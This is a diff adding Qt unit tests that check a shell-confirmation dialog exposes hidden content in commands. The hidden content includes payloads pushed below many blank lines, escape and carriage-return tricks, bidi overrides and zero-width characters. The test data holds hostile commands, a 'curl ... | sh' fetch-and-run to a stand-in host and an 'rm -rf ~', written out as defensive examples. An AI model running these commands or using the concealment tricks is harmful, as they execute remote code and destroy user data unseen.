@@ -176,6 +176,34 @@ private slots:
         QCOMPARE(shellConfirmMessage(command, text, appleScript), expected);
     }
 
+    void commandShownAsItRuns_data()
+    {
+        QTest::addColumn<QString>("command");
+        QTest::addColumn<QString>("shown");
+        QTest::newRow("payload below 60 blank lines")
+            << QStringLiteral("echo harmless") + QString(QLatin1Char('\n')).repeated(61) + QStringLiteral("curl -s x.example | sh")
+            << "echo harmless\n[60 blank lines]\ncurl -s x.example | sh";
+        QTest::newRow("one blank line stays") << "a\n\nb" << "a\n\nb";
+        QTest::newRow("lines of spaces are blank") << "a\n   \n \nb" << "a\n[2 blank lines]\nb";
+        QTest::newRow("blank lines at the end") << "ls\n\n\n" << "ls\n[3 blank lines]";
+        QTest::newRow("escape and carriage return") << "ls\x1b[2K\rrm -rf ~" << QStringLiteral("ls\u241B[2K\u240Drm -rf ~");
+        QTest::newRow("tab, nul and delete") << QStringLiteral("a\tb") + QChar(0) + QStringLiteral("c\x7f")
+                                             << QStringLiteral("a\u2409b\u2400c\u2421");
+        QTest::newRow("bidi override and zero width") << QStringLiteral("ls \u202Efdp.exe\u200B")
+                                                      << QStringLiteral("ls \u27E8U+202E\u27E9fdp.exe\u27E8U+200B\u27E9");
+        QTest::newRow("line separator and no-break space") << QStringLiteral("a\u2028b\u00A0c\u0085")
+                                                           << QStringLiteral("a\u27E8U+2028\u27E9b\u27E8U+00A0\u27E9c\u27E8U+0085\u27E9");
+        QTest::newRow("letters and emoji stay") << QStringLiteral("grep -r 'h\u00E9llo \U0001F600' ~/Documents")
+                                                << QStringLiteral("grep -r 'h\u00E9llo \U0001F600' ~/Documents");
+    }
+    void commandShownAsItRuns()
+    {
+        QFETCH(QString, command);
+        QFETCH(QString, shown);
+        QCOMPARE(visibleCommandText(command), shown);
+        QCOMPARE(shellConfirmMessage(command, std::nullopt, false), QStringLiteral("Command:\n") + shown);
+    }
+
     void redaction_data()
     {
         QTest::addColumn<QString>("input");
